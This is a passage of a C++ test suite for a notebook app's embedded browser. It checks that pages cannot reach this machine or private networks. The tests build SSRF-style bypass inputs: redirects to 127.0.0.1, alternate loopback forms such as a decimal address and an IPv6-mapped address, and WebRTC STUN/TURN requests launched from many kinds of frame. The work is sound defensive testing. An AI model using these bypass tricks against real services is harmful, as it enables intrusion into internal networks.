        pane = ShowWebNode(WriteWebBook(">>> " + via("first-line"), "html", "first" + n), false);
        ASSERT_NE(pane, nullptr);
        ASSERT_TRUE(QTest::qWaitFor([&] { return asked("first-line"); }, 20000)) << outside.requests.join("\n----\n").toStdString();

        // A web page that runs its scripts.
        outside.requests.clear();
        ASSERT_NE(ShowWebNode(WriteWebBook(">>> " + host + "/page.html", "html", "web" + n)), nullptr);
        ASSERT_TRUE(QTest::qWaitFor([&] { return asked("frame-of-web-page") && asked("frame-moved"); }, 20000))
            << outside.requests.join("\n----\n").toStdString();
        outside.requests.clear();
    }
    // A page shown after them all: whatever they led to has arrived by the time it is asked for.
    ASSERT_NE(ShowWebNode(WriteWebBook(">>> " + host + "/last", "html", "last"), false), nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] { return outside.Received("GET /last "); }, 20000));
    EXPECT_EQ(machine.connections, 0) << machine.requests.join("\n----\n").toStdString();
}

// A server of another host sends every kind of request of a page on to a server of this machine
// as a redirect: pictures (also to the machine named as "localhost", as an IPv4 address written as
// IPv6, as one number, and by the relay's name at the server's port), style sheets and what they
// load, scripts, sounds, films, frames, a script's fetch, XHR and pictures, workers' scripts and
// their own requests, and the pane's page named by a node's first line. Shown by a notebook not
// trusted, a trusted one and a web page that runs its scripts, over several loads: the machine's
// server hears nothing, while the other host hears every request.
TEST_F(PageBrowserFilesTest, NoRedirectLeadsAnyRequestOfAPageToThisMachine)
{
    TCollector outside;
    TCollector machine;
    ASSERT_GT(outside.Port(), 0);
    ASSERT_GT(machine.Port(), 0);
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --host-resolver-rules=\"MAP outside.test 127.0.0.1\"");
    const std::string host = "http://outside.test:" + std::to_string(outside.Port());
    const std::string port = std::to_string(machine.Port());
    const std::string local = "http://127.0.0.1:" + port + "/";
    const std::vector<std::string> otherForms = {"http://localhost:" + port + "/", "http://[::ffff:127.0.0.1]:" + port + "/",
                                                 "http://2130706433:" + port + "/", "http://" + std::string(web::kRelayHost) + ":" + port + "/"};
    const auto via = [&](const std::string& to) { return host + "/redir?to=" + to; };
    const auto asked = [&](const std::string& to) { return outside.Received(("GET /redir?to=" + to + " ").c_str()); };

    // Every request of one load names its kind and `tag` (the round and the case), so that no
    // answer of an earlier load serves it from a cache.
    struct Kinds {
        std::vector<std::string> shown;   // asked for by any page
        std::vector<std::string> scripts; // asked for by a page's scripts
        std::vector<std::string> workers; // asked for by the workers of a web page
    };
    const auto kinds = [&](const std::string& tag) {
        Kinds k;
        for (int i = 0; i < 20; ++i)
            k.shown.push_back(local + "picture-" + std::to_string(i) + tag);
        for (size_t i = 0; i < otherForms.size(); ++i)
            k.shown.push_back(otherForms[i] + "form-" + std::to_string(i) + tag);
        for (const char* what : {"sheet", "import", "background", "font", "sound", "film", "frame"})
            k.shown.push_back(local + what + tag);
        for (const char* what : {"script", "fetch", "xhr", "script-picture"})
            k.scripts.push_back(local + what + tag);
        for (const char* what : {"worker-fetch", "worker-xhr", "worker-import", "shared-fetch"})
            k.workers.push_back(local + what + tag);
        return k;
    };
    const auto page = [&](const std::string& tag, bool workers) {
        const Kinds k = kinds(tag);
        std::string html = "<html><head><link rel=\"stylesheet\" href=\"" + host + "/look.css?t=" + tag + "\">"
                           "<link rel=\"stylesheet\" href=\"" + via(local + "sheet" + tag) + "\"></head><body>"
                           "<span style=\"font-family: far\">text</span>";
        for (size_t i = 0; i < 20 + otherForms.size(); ++i)
            html += "<img src=\"" + via(k.shown[i]) + "\">";
        html += "<audio preload=\"auto\" src=\"" + via(local + "sound" + tag) + "\"></audio>"
                "<video preload=\"auto\" src=\"" + via(local + "film" + tag) + "\"></video>"
                "<iframe src=\"" + via(local + "frame" + tag) + "\"></iframe>"
                "<script src=\"" + via(local + "script" + tag) + "\"></script><script>"
                "fetch('" + via(local + "fetch" + tag) + "').catch(function () {});"
                "var x = new XMLHttpRequest(); x.open('GET', '" + via(local + "xhr" + tag) + "'); x.send();"
                "new Image().src = '" + via(local + "script-picture" + tag) + "';";
        if (workers) {
            html += "new Worker('/worker.js?t=" + tag + "'); new SharedWorker('/shared.js?t=" + tag + "');"
                    "try { new Worker('" + via(local + "worker-script" + tag) + "'); } catch (e) {}";
        }
        return html + "</script></body></html>";
    };
    outside.Answer = [&](const QByteArray& head) -> QByteArray {
        const QByteArray target = head.split(' ').value(1);
        const auto answer = [](const char* type, const std::string& body) {
            return "HTTP/1.1 200 OK\r\nContent-Type: " + QByteArray(type) + "\r\nContent-Length: " + QByteArray::number(qsizetype(body.size())) +
                   "\r\nConnection: close\r\n\r\n" + QByteArray::fromStdString(body);
        };
        const qsizetype at = target.indexOf("?t=");
        const std::string tag = at < 0 ? std::string() : target.mid(at + 3).toStdString();
        if (target.startsWith("/redir?to="))
            return "HTTP/1.1 302 Found\r\nLocation: " + target.mid(10) + "\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
        if (target.startsWith("/page.html"))
            return answer("text/html", page(tag, true));
        if (target.startsWith("/look.css")) {
            return answer("text/css", "@import url(" + via(local + "import" + tag) + ");\nbody { background: url(" + via(local + "background" + tag) +
                                          "); }\n@font-face { font-family: far; src: url(" + via(local + "font" + tag) + "); }\n");
        }
        if (target.startsWith("/worker.js")) {
            return answer("text/javascript", "fetch('" + via(local + "worker-fetch" + tag) + "').catch(function () {});"
                                             "var x = new XMLHttpRequest(); x.open('GET', '" + via(local + "worker-xhr" + tag) + "'); x.send();"
                                             "try { importScripts('" + via(local + "worker-import" + tag) + "'); } catch (e) {}");
        }
        if (target.startsWith("/shared.js"))
            return answer("text/javascript", "fetch('" + via(local + "shared-fetch" + tag) + "').catch(function () {});");
        return {};
    };
    // Waits until the other host heard every one of `all`.
    const auto heard = [&](const std::vector<std::vector<std::string>>& all) {
        return QTest::qWaitFor([&] {
            for (const auto& some : all) {
                if (!std::all_of(some.begin(), some.end(), asked))
                    return false;
            }
            return true;
        }, 30000);
    };

    for (int round = 0; round < 3; ++round) {
        SCOPED_TRACE("round " + std::to_string(round));
        const std::string n = std::to_string(round);
        // A notebook not trusted: what it shows is asked for, its scripts do not run.
        std::string tag = ".r" + n + ".untrusted";
        ASSERT_NE(ShowWebNode(WriteWebBook(page(tag, false), "html", "untrusted" + n), false), nullptr);
        ASSERT_TRUE(heard({kinds(tag).shown})) << outside.requests.join("\n----\n").toStdString();
        // A trusted notebook: its scripts run.
        tag = ".r" + n + ".trusted";
        ASSERT_NE(ShowWebNode(WriteWebBook(page(tag, false), "html", "trusted" + n)), nullptr);
        ASSERT_TRUE(heard({kinds(tag).shown, kinds(tag).scripts})) << outside.requests.join("\n----\n").toStdString();
        // A web page, whose workers run as well.
        tag = ".r" + n + ".web";
        ASSERT_NE(ShowWebNode(WriteWebBook(">>> " + host + "/page.html?t=" + tag, "html", "web" + n)), nullptr);
        ASSERT_TRUE(heard({kinds(tag).shown, kinds(tag).scripts, kinds(tag).workers})) << outside.requests.join("\n----\n").toStdString();
        // The pane's own page, named by the node's first line.
        tag = ".r" + n + ".first";
        ASSERT_NE(ShowWebNode(WriteWebBook(">>> " + via(local + "first-line" + tag), "html", "first" + n), false), nullptr);
        ASSERT_TRUE(heard({{local + "first-line" + tag}})) << outside.requests.join("\n----\n").toStdString();
        outside.requests.clear();
    }
    // A page shown after them all: whatever they led to has arrived by the time it is asked for.
    ASSERT_NE(ShowWebNode(WriteWebBook(">>> " + host + "/last", "html", "last"), false), nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] { return outside.Received("GET /last "); }, 20000));
    EXPECT_EQ(machine.connections, 0) << machine.requests.join("\n----\n").toStdString();
}

// The addresses the tests in a network namespace of their own give its interface: one of a private
// network and one of no such network (the "outside"), both the namespace's own and leading nowhere.
constexpr char kPrivateAddress[] = "10.1.2.3";
constexpr char kOutsideAddress[] = "198.51.100.7";

// Where a test that needs a network namespace of its own stands: in the run inside it, with its
// interface made; in the run outside, which has run it again inside; or skipped, and why.
struct R_OwnNetworkStep {
    bool Inside = false;
    std::string Skip;
};

// In the run outside: runs the current test again in a network namespace of its own with `hosts`
// over /etc/hosts, and states its outcome. In the run inside: makes its interface.
R_OwnNetworkStep EnterOwnNetwork(const QByteArray& hosts = {})
{
    if (!testsupport::InOwnNetwork()) {
        const testsupport::R_OwnNetworkRun run = testsupport::RunAgainInOwnNetwork(kPageLoadLimitMs / 1000, hosts);
        if (run.Outcome == testsupport::R_OwnNetworkRun::Skipped)
            return {false, run.Reason};
        EXPECT_EQ(run.Outcome, testsupport::R_OwnNetworkRun::Passed) << run.Reason;
        return {};
    }
    const QStringList addresses = {QLatin1String(kPrivateAddress) + QLatin1String("/24"), QLatin1String(kOutsideAddress) + QLatin1String("/24")};
    if (const std::string failed = testsupport::MakeOwnInterface(addresses); !failed.empty()) {
        testsupport::SkipOwnRun("no interface of the test's own: " + failed);
        return {false, failed};
    }
    return {true, {}};
}

// The proxy at `address` and `port` set in the environment's `variables` (and no other), for the
// engine started after.
void SetProxyInEnvironment(const std::vector<const char*>& variables, const QHostAddress& address, quint16 port)
{
    for (const char* name : {"http_proxy", "https_proxy", "all_proxy", "no_proxy", "HTTP_PROXY", "HTTPS_PROXY", "ALL_PROXY", "NO_PROXY"})
        qunsetenv(name);
    const QByteArray proxy = "http://" + address.toString().toLatin1() + ":" + QByteArray::number(port);
    for (const char* name : variables)
        qputenv(name, proxy);
}

class PageBrowserPeerTest : public PageBrowserFilesTest, public testing::WithParamInterface<bool> {};

// A trusted page asks servers of this machine, of a private network and of an outside address to
// be its STUN and TURN servers, over UDP, TCP and TLS, by IPv4 and IPv6 numbers and by names that
// the hosts file leads to them; once straight, once with a proxy set in the environment. It asks in
// its own window and in every other it can reach before the scripts of its documents run: a frame
// it has just made, one with an address, one whose load it hears, one it wrote with document.write,
// one inserted with a script, one inserted with a custom element, that of an object and of an
// embed, one the parser made before the next script, and a page of the notebook in a frame. The engine
// sends to them only where the machine has an interface besides loopback, as every real machine
// has: so the test runs in a network namespace of its own with such an interface, whose hosts file
// names the servers, and nothing it sends can leave the machine. No server and no proxy hears
// anything, and the page gets no peer connection.
TEST_P(PageBrowserPeerTest, NoPeerConnectionOfAPageSendsAnything)
{
    const QByteArray hosts = QByteArray("127.0.0.1 localhost\n::1 localhost\n") + kOutsideAddress + " turn-outside.test\n" +
                             "127.0.0.1 turn-local.test\n" + kPrivateAddress + " turn-private.test\n";
    const R_OwnNetworkStep step = EnterOwnNetwork(hosts);
    if (!step.Skip.empty())
        GTEST_SKIP() << step.Skip;
    if (!step.Inside)
        return;
    std::unique_ptr<TCollector> proxy;
    if (GetParam()) {
        proxy = std::make_unique<TCollector>(QHostAddress(QLatin1String(kPrivateAddress)));
        ASSERT_GT(proxy->Port(), 0);
    }
    SetProxyInEnvironment(proxy ? std::vector<const char*>{"http_proxy", "https_proxy", "all_proxy"} : std::vector<const char*>{},
                          QHostAddress(QLatin1String(kPrivateAddress)), proxy ? proxy->Port() : 0);

    // At each address one UDP, one TCP and one TLS listener (TLS sends its first bytes over TCP);
    // they count what arrives.
    struct Listener {
        QString address;
        std::unique_ptr<QUdpSocket> udp = std::make_unique<QUdpSocket>();
        std::unique_ptr<QTcpServer> tcp = std::make_unique<QTcpServer>();
        std::unique_ptr<QTcpServer> tls = std::make_unique<QTcpServer>();
        std::map<std::string, qint64> bytes;
        std::map<std::string, int> connections;
    };
    std::vector<std::unique_ptr<Listener>> listeners;
    for (const QString& address : {QStringLiteral("127.0.0.1"), QStringLiteral("127.0.0.2"), QString::fromLatin1(kPrivateAddress),
                                   QString::fromLatin1(kOutsideAddress), QStringLiteral("::1")}) {
        auto listener = std::make_unique<Listener>();
        listener->address = address;
        if (!listener->udp->bind(QHostAddress(address), 0) || !listener->tcp->listen(QHostAddress(address), 0) ||
            !listener->tls->listen(QHostAddress(address), 0)) {
            ASSERT_TRUE(address.contains(QLatin1Char(':'))) << address.toStdString() << ": " << listener->udp->errorString().toStdString();
            continue;  // a machine without IPv6
        }
        Listener* l = listener.get();
        QObject::connect(l->udp.get(), &QUdpSocket::readyRead, l->udp.get(), [l] {
            while (l->udp->hasPendingDatagrams())
                l->bytes["udp"] += std::max<qint64>(l->udp->receiveDatagram().data().size(), 1);
        });
        for (const auto& [kind, server] : {std::pair{"tcp", l->tcp.get()}, std::pair{"tls", l->tls.get()}}) {
            QObject::connect(server, &QTcpServer::newConnection, server, [l, kind = std::string(kind), server = server] {
                while (QTcpSocket* socket = server->nextPendingConnection()) {
                    ++l->connections[kind];
                    QObject::connect(socket, &QTcpSocket::readyRead, socket, [l, kind, socket] { l->bytes[kind] += socket->readAll().size(); });
                }
            });
        }
        listeners.push_back(std::move(listener));
    }

    // One peer connection for each server, so that no server the engine does not take keeps it
    // from the others: each by number, and by name where the hosts file names the address.
    const std::map<QString, QString> names = {{QStringLiteral("127.0.0.1"), QStringLiteral("turn-local.test")},
                                              {QString::fromLatin1(kPrivateAddress), QStringLiteral("turn-private.test")},
                                              {QString::fromLatin1(kOutsideAddress), QStringLiteral("turn-outside.test")}};
    QStringList servers;
    for (const auto& l : listeners) {
        QStringList hostsOfIt = {l->address.contains(QLatin1Char(':')) ? QLatin1Char('[') + l->address + QLatin1Char(']') : l->address};
        if (names.count(l->address))
            hostsOfIt << names.at(l->address);
        for (const QString& host : hostsOfIt) {
            const auto at = [&host](quint16 port) { return host + QLatin1Char(':') + QString::number(port); };
            for (const QString& url : {QStringLiteral("stun:") + at(l->udp->localPort()), QStringLiteral("turn:") + at(l->udp->localPort()) + QStringLiteral("?transport=udp"),
                                       QStringLiteral("turn:") + at(l->tcp->serverPort()) + QStringLiteral("?transport=tcp"),
                                       QStringLiteral("turns:") + at(l->tls->serverPort()) + QStringLiteral("?transport=tcp")})
                servers << QStringLiteral("{urls: '%1', username: 'user', credential: 'secret'}").arg(url);
        }
    }
    const std::string serverList = "var servers = [" + servers.join(QStringLiteral(",\n")).toStdString() + "];\n";
    // What a window's scripts do with the constructors they find.
    const std::string peers = serverList + R"(
function peers(C, done) {
  var started = 0;
  servers.forEach(function (server) {
    try {
      var pc = new C({iceServers: [server]});
      ++started;
      pc.createDataChannel('d');
      pc.onicegatheringstatechange = function () { if (pc.iceGatheringState === 'complete') done(0, 1); };
      pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); }).catch(function () {});
    } catch (e) {}
  });
  done(started, 0);
}
)";
    // A page of the notebook in a frame, an origin of its own, tells the page what it did.
    const QDir folder(temp.filePath("book"));
    ASSERT_TRUE(folder.mkpath("."));
    Write(folder.filePath("peer.html"), QByteArray::fromStdString("<html><body><script>" + peers + R"(
var C = window.RTCPeerConnection || window.webkitRTCPeerConnection;
if (C) peers(C, function (started, gathered) { parent.postMessage({started: started, gathered: gathered}, '*'); });
parent.postMessage({tried: 'frame of the notebook'}, '*');
</script></body></html>)"));
    const std::string html = "<html><body><iframe id=\"notebook\" src=\"./peer.html\"></iframe><script>" + peers + R"(
// What the page did is written where the test's own script can read it: the document.
var root = document.documentElement, started = 0, gathered = 0, found = [];
function count(s, g) { started += s; gathered += g; root.setAttribute('data-started', started); root.setAttribute('data-gathered', gathered); }
function foundIn(route) { if (found.indexOf(route) < 0) found.push(route); root.setAttribute('data-found', found.join(', ')); }
function take(route, w) {
  var C = null;
  try { C = w.RTCPeerConnection || w.webkitRTCPeerConnection; } catch (e) {}
  if (!C) return;
  foundIn(route);
  peers(C, count);
}
window.addEventListener('message', function (e) {
  if (e.data.tried) { root.setAttribute('data-frame', e.data.tried); return; }
  foundIn('a page of the notebook in a frame');
  count(e.data.started, e.data.gathered);
});
take('window', window);
var made = document.createElement('iframe'); document.body.appendChild(made);
take('a frame just made', made.contentWindow);
take('the frames of the window', frames[frames.length - 1]);
var addressed = document.createElement('iframe'); addressed.src = 'data:text/html,x'; document.body.appendChild(addressed);
take('a frame with an address', window[window.length - 1]);
var loaded = document.createElement('iframe');
loaded.onload = function () { take('a frame in its load event', loaded.contentWindow); };
document.body.appendChild(loaded);
document.write('<iframe name="written" src="data:text/html,y"></iframe><script>take("a frame written", written);<\/script>');
document.body.appendChild(document.createRange().createContextualFragment(
  '<iframe name="fragment" src="data:text/html,f"></iframe><script>take("a frame inserted with a script", fragment);<\/script>'));
var late = document.createDocumentFragment(), lateFrame = document.createElement('iframe');
lateFrame.src = 'data:text/html,u';
late.appendChild(lateFrame);
late.appendChild(document.createElement('x-late'));
customElements.define('x-late', class extends HTMLElement {
  constructor() { super(); take('a frame inserted with a custom element', window[window.length - 1]); }
  connectedCallback() { take('a frame seen as a custom element comes', window[window.length - 1]); }
});
document.body.appendChild(late);
['object', 'embed'].forEach(function (name) {
  var element = document.createElement(name), before = window.length;
  element.setAttribute(name === 'object' ? 'data' : 'src', 'data:text/html,o');
  element.setAttribute('type', 'text/html');
  document.body.appendChild(element);
  void element.offsetWidth;
  if (window.length > before) take('the frame of an ' + name, window[window.length - 1]);
});
</script><iframe name="parsed" src="data:text/html,z"></iframe><script>take('a frame the parser made', parsed);
window.addEventListener('load', function () { root.setAttribute('data-tried', 'yes'); });
</script></body></html>)";
    T_Browser* pane = ShowWebNode(WriteWebBook(html));
    ASSERT_NE(pane, nullptr);
    const auto attribute = [&](const char* name) {
        return pane->RunScript(QStringLiteral("document.documentElement.getAttribute('%1')").arg(QLatin1String(name))).toString();
    };
    ASSERT_TRUE(QTest::qWaitFor([&] { return attribute("data-tried") == QLatin1String("yes") && !attribute("data-frame").isEmpty(); }, 20000));
    // A server that does not answer is asked again for some seconds; the first request goes at once.
    (void)QTest::qWaitFor([&] { return attribute("data-gathered").toInt() == attribute("data-started").toInt(); }, 15000);
    QTest::qWait(500);
    EXPECT_EQ(attribute("data-found").toStdString(), "") << "peer connections started: " << attribute("data-started").toStdString();
    for (const auto& l : listeners) {
        for (const char* kind : {"udp", "tcp", "tls"}) {
            EXPECT_EQ(l->bytes[kind], 0) << l->address.toStdString() << " " << kind;
            EXPECT_EQ(l->connections[kind], 0) << l->address.toStdString() << " " << kind;
        }
    }
    if (proxy) {
        EXPECT_EQ(proxy->connections, 0) << proxy->requests.join("\n----\n").toStdString();
    }
}

INSTANTIATE_TEST_SUITE_P(WithAndWithoutAProxy, PageBrowserPeerTest, testing::Bool(),
                         [](const testing::TestParamInfo<bool>& info) { return info.param ? "ThroughAProxy" : "Straight"; });

// A proxy the user set in the environment (on this machine, on a private network, elsewhere;
// named by http_proxy and https_proxy, by all_proxy, in upper case) carries a page's requests for the
// web, "http:" and "https:" alike, and nothing else: a trusted and an untrusted notebook each show
// a picture of their folder, which comes from the relay, and a picture from the web, which only
// the proxy can give; the proxy hears nothing of the relay, its key or the notebook's files, and
// no request for this machine or a private network by number, not even by a redirect it answers.
struct R_ProxyCase {
    const char* Name;
    const char* Address;
    std::vector<const char*> Variables;
};

void PrintTo(const R_ProxyCase& proxyCase, std::ostream* out)
{
    *out << proxyCase.Name;
}

class PageBrowserProxyTest : public PageBrowserFilesTest, public testing::WithParamInterface<R_ProxyCase> {};

TEST_P(PageBrowserProxyTest, AProxyInTheEnvironmentCarriesOnlyThePagesWebRequests)
{
    const R_OwnNetworkStep step = EnterOwnNetwork();
    if (!step.Skip.empty())
        GTEST_SKIP() << step.Skip;
    if (!step.Inside)
        return;
    TCollector proxy(QHostAddress(QLatin1String(GetParam().Address)));
    TCollector machine;
    TCollector privateNetwork{QHostAddress(QLatin1String(kPrivateAddress))};
    ASSERT_GT(proxy.Port(), 0);
    ASSERT_GT(machine.Port(), 0);
    ASSERT_GT(privateNetwork.Port(), 0);
    SetProxyInEnvironment(GetParam().Variables, QHostAddress(QLatin1String(GetParam().Address)), proxy.Port());

    QImage image(7, 5, QImage::Format_RGB32);
    image.fill(Qt::blue);
    QByteArray png;
    QBuffer pngBuffer(&png);
    ASSERT_TRUE(pngBuffer.open(QIODevice::WriteOnly) && image.save(&pngBuffer, "PNG"));
    const std::string byNumber = "http://" + std::string(kPrivateAddress) + ":" + std::to_string(privateNetwork.Port()) + "/";
    proxy.Answer = [&](const QByteArray& head) -> QByteArray {
        const QByteArray line = head.left(head.indexOf("\r\n"));
        if (line.startsWith("GET http://pictures.test/web.png"))
            return "HTTP/1.1 200 OK\r\nContent-Type: image/png\r\nContent-Length: " + QByteArray::number(png.size()) + "\r\nConnection: close\r\n\r\n" + png;
        if (line.startsWith("GET http://pictures.test/redirect"))
            return "HTTP/1.1 302 Found\r\nLocation: " + QByteArray::fromStdString(byNumber) + "redirected.png\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
        return "HTTP/1.1 403 Forbidden\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
    };

    const QDir folder(temp.filePath("book"));
    ASSERT_TRUE(folder.mkpath("."));
    Write(folder.filePath("own.png"), png);
    // Each notebook's web requests name it, so that no answer to the other's serves them.
    const auto page = [&](const std::string& tag) {
        return R"(<html><body><img id="own" src="./own.png"><img id="web" src="http://pictures.test/web.png?)" + tag + R"(">
<img src="https://pictures.test/secure.png?)" + tag + R"("><img src="http://pictures.test/redirect?)" + tag + R"(">
<img src="http://127.0.0.1:)" + std::to_string(machine.Port()) + R"(/by-number.png"><img src=")" + byNumber + R"(by-number.png">
</body></html>)";
    };
    const auto shown = [](T_Browser* pane, const char* id) {
        return pane->RunScript(QStringLiteral("document.getElementById('%1').naturalWidth").arg(QLatin1String(id))).toInt() == 7;
    };
    for (const bool trusted : {false, true}) {
        const std::string tag = trusted ? "trusted" : "untrusted";
        SCOPED_TRACE(tag);
        T_Browser* pane = ShowWebNode(WriteWebBook(page(tag), "html", tag), trusted);
        ASSERT_NE(pane, nullptr);
        EXPECT_TRUE(QTest::qWaitFor([&] { return shown(pane, "own") && shown(pane, "web"); }, 30000))
            << proxy.requests.join("\n----\n").toStdString();
        // The "https:" picture goes through the proxy too, as a tunnel the proxy refuses.
        EXPECT_TRUE(QTest::qWaitFor([&] {
            return proxy.Count("CONNECT pictures.test:443 ") > (trusted ? 1 : 0) && proxy.Count(("GET http://pictures.test/redirect?" + tag + " ").c_str()) > 0;
        }, 30000)) << proxy.requests.join("\n----\n").toStdString();
    }
    // A page shown after them: whatever they led to has arrived by the time it is asked for.
    ASSERT_NE(ShowWebNode(WriteWebBook("<html><body><img src=\"http://pictures.test/web.png?last\"></body></html>", "html", "last"), false), nullptr);
    EXPECT_TRUE(QTest::qWaitFor([&] { return proxy.Count("GET http://pictures.test/web.png?last ") > 0; }, 30000));
    for (const QByteArray& request : proxy.requests) {
        const QByteArray line = request.left(request.indexOf("\r\n"));
        EXPECT_TRUE(line.startsWith("GET http://pictures.test/") || line.startsWith("CONNECT pictures.test:443 ")) << request.toStdString();
        for (const char* word : {"orrelin-relay", "x-orrelin-relay-key", "own.png", "by-number", "redirected", "book"})
            EXPECT_FALSE(request.toLower().contains(word)) << word << " in " << request.toStdString();
    }
    EXPECT_EQ(machine.connections, 0) << machine.requests.join("\n----\n").toStdString();
    EXPECT_EQ(privateNetwork.connections, 0) << privateNetwork.requests.join("\n----\n").toStdString();
}

INSTANTIATE_TEST_SUITE_P(
    Proxies, PageBrowserProxyTest,
    testing::Values(R_ProxyCase{"OnThisMachine", "127.0.0.1", {"http_proxy", "https_proxy", "all_proxy"}},
                    R_ProxyCase{"OnAPrivateNetwork", kPrivateAddress, {"all_proxy"}},
                    R_ProxyCase{"Elsewhere", kOutsideAddress, {"HTTP_PROXY", "HTTPS_PROXY"}}),
    [](const testing::TestParamInfo<R_ProxyCase>& info) { return std::string(info.param.Name); });

// A node whose first line leads to this machine, by number or through a redirect, is refused:
// switched to from a node that shows a page, the pane says the address was refused and shows
// nothing of the page before it under the new node's name.
TEST_F(PageBrowserFilesTest, AFirstLineRefusedShowsTheRefusalNotThePageOfTheNodeBefore)
{
    TCollector outside;
    TCollector machine;
    ASSERT_GT(outside.Port(), 0);
    ASSERT_GT(machine.Port(), 0);
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu --host-resolver-rules=\"MAP outside.test 127.0.0.1\"");
    const std::string host = "http://outside.test:" + std::to_string(outside.Port());
    const std::string local = "127.0.0.1:" + std::to_string(machine.Port());
    outside.Answer = [](const QByteArray& head) -> QByteArray {
        const QByteArray target = head.split(' ').value(1);
        if (target.startsWith("/redir?to="))
            return "HTTP/1.1 302 Found\r\nLocation: " + target.mid(10) + "\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
        return {};
    };
    struct Case {
        const char* title;
        std::string firstLine;
    };
    const Case cases[] = {
        {"by number", ">>> http://" + local + "/direct"},
        {"by a redirect", ">>> " + host + "/redir?to=http://" + local + "/redirected"},
    };
    QDir(temp.path()).mkpath("book");
    testsupport::NotebookFixture book;
    T_TreeNode* web = book.Plain("web");
    web->Ext = "html";
    web->Body = "<html><body><p>PAGE-OF-THE-NODE-BEFORE</p></body></html>\r\n";
    for (const Case& c : cases) {
        T_TreeNode* node = book.Plain(c.title);
        node->Ext = "html";
        node->Body = c.firstLine + "\r\n";
    }
    const std::string file = Path("book/refused.qon");
    book.Save(file);

    T_NoteSheet* sheet = OpenWebNode(file, true);
    ASSERT_NE(sheet, nullptr);
    TfraPage* page = control->GetActivePage();
    const auto show = [&](const char* title, const std::function<bool(const QString&)>& shows) {
        page->Tree()->SelectNode(FindTitle(*page, title));
        QString text;
        const bool shown = QTest::qWaitFor([&] {
            Settle();
            T_NoteSheet* active = control->GetActiveSheet();
            if (!active || !active->Node() || active->Node()->Text() != title || !active->GetFlag(T_NoteSheet::kFlagBrowserShowing))
                return false;
            text = active->BrowserPane()->PlainText();
            return shows(text);
        }, 20000);
        return shown ? testing::AssertionSuccess() : testing::AssertionFailure() << title << " shows: " << text.toStdString();
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.title);
        ASSERT_TRUE(show("web", [](const QString& text) { return text.contains(QLatin1String("PAGE-OF-THE-NODE-BEFORE")); }));
        EXPECT_TRUE(show(c.title, [&](const QString& text) {
            return !text.contains(QLatin1String("PAGE-OF-THE-NODE-BEFORE")) && text.contains(QString::fromStdString(local));
        }));
    }
    EXPECT_TRUE(outside.Received("GET /redir?to="));
    EXPECT_EQ(machine.connections, 0) << machine.requests.join("\n----\n").toStdString();
}

// A link of a page for a new window (target="_blank", as a middle or Ctrl click) goes to the
// desktop's browser, but not one to this machine or a private network: that is refused, and the
// user is told.
TEST_F(PageBrowserFilesTest, ALinkForANewWindowToThisMachineIsRefusedWithAWord)
{
    const QString marker = temp.filePath(QStringLiteral("browser-started"));
    // The browser the program starts for a new window: it leaves a mark.
    T_BrowserConverters::NewBrowser = "touch \"" + marker.toStdString() + "\"";
    T_Browser* pane = ShowWebNode(WriteWebBook(
        R"(<html><body style="margin:0"><a style="display:block;height:40px" target="_blank" href="http://127.0.0.1:9/here">here</a>
<a style="display:block;height:40px" target="_blank" href="http://10.1.2.3/private">private</a>
<a style="display:block;height:40px" target="_blank" href="https://example.invalid/outside">outside</a></body></html>)"));
    ASSERT_NE(pane, nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] { return pane->RunScript(QStringLiteral("document.readyState")).toString() == QLatin1String("complete"); }, 10000));
    struct Case {
        const char* link;
        int y;
        bool opened;
    };
    const Case cases[] = {{"this machine", 20, false}, {"a private network", 60, false}, {"another host", 100, true}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.link);
        QFile::remove(marker);
        testsupport::ScriptedPrompter prompter;
        if (!c.opened)
            prompter.Answer(vcl::mrOk, "開けません"_sj);
        QTest::mouseClick(pane->Surface(), Qt::LeftButton, {}, QPoint(10, c.y));
        if (c.opened) {
            EXPECT_TRUE(QTest::qWaitFor([&] { return QFile::exists(marker); }, 10000));
        } else {
            EXPECT_TRUE(QTest::qWaitFor([&] {
                Settle();
                return !prompter.Asked().empty();
            }, 10000));
            QTest::qWait(300);
            EXPECT_FALSE(QFile::exists(marker));
        }
    }
    T_BrowserConverters::NewBrowser.clear();
}

// Clicks in the page of a notebook someone sent, and in a trusted one, change nothing of the
// notebook: on the page, on an anchor of it, on a link to a node, in a new window too: it gets no
// changed mark.
TEST_F(PageBrowserFilesTest, ClicksInAPageMarkNothingChanged)
{
    testsupport::FakeLinkActions actions;
    control->SetLinkActions(&actions);
    const std::string html = R"(<html><body style="margin:0"><p style="height:100px;margin:0">text</p>
<a style="display:block;height:40px" href="#x" id="x">anchor</a>
<a style="display:block;height:40px" href="node:/web">node</a>
<a style="display:block;height:40px" href="node:/web" target="_blank">node in a new window</a>
</body></html>)";
    for (const bool trusted : {false, true}) {
        SCOPED_TRACE(trusted ? "trusted" : "not trusted");
        T_Browser* pane = ShowWebNode(WriteWebBook(html, "html", trusted ? "trusted" : "sent"), trusted);
        ASSERT_NE(pane, nullptr);
        ASSERT_TRUE(QTest::qWaitFor([&] { return pane->RunScript(QStringLiteral("document.readyState")).toString() == QLatin1String("complete"); }, 10000));
        TfraPage* page = control->GetActivePage();
        Settle();
        ASSERT_FALSE(page->GetState(TfraPage::kStateModified));
        for (const int y : {20, 120, 160, 200}) {
            QTest::mouseClick(control->GetActiveSheet()->BrowserPane()->Surface(), Qt::LeftButton, {}, QPoint(10, y));
            QTest::qWait(300);
            Settle();
            EXPECT_FALSE(page->GetState(TfraPage::kStateModified)) << "after a click at " << y;
        }
    }
    control->SetLinkActions(nullptr);
}

// Files beside a notebook show in the character set they declare, framed in a node's page and as
// the pane's own page; a file that declares none is read as code page 932. A node's text is code
// page 932 whatever it declares, in its own page and framed in another.
TEST_F(PageBrowserFilesTest, FilesBesideTheNotebookShowInTheCharacterSetTheyDeclare)
{
    const QString words = QStringLiteral("日本語テキスト");
    const QByteArray utf8 = words.toUtf8();
    const QByteArray sjis = QByteArray::fromStdString(win::QStringToSjis(words));
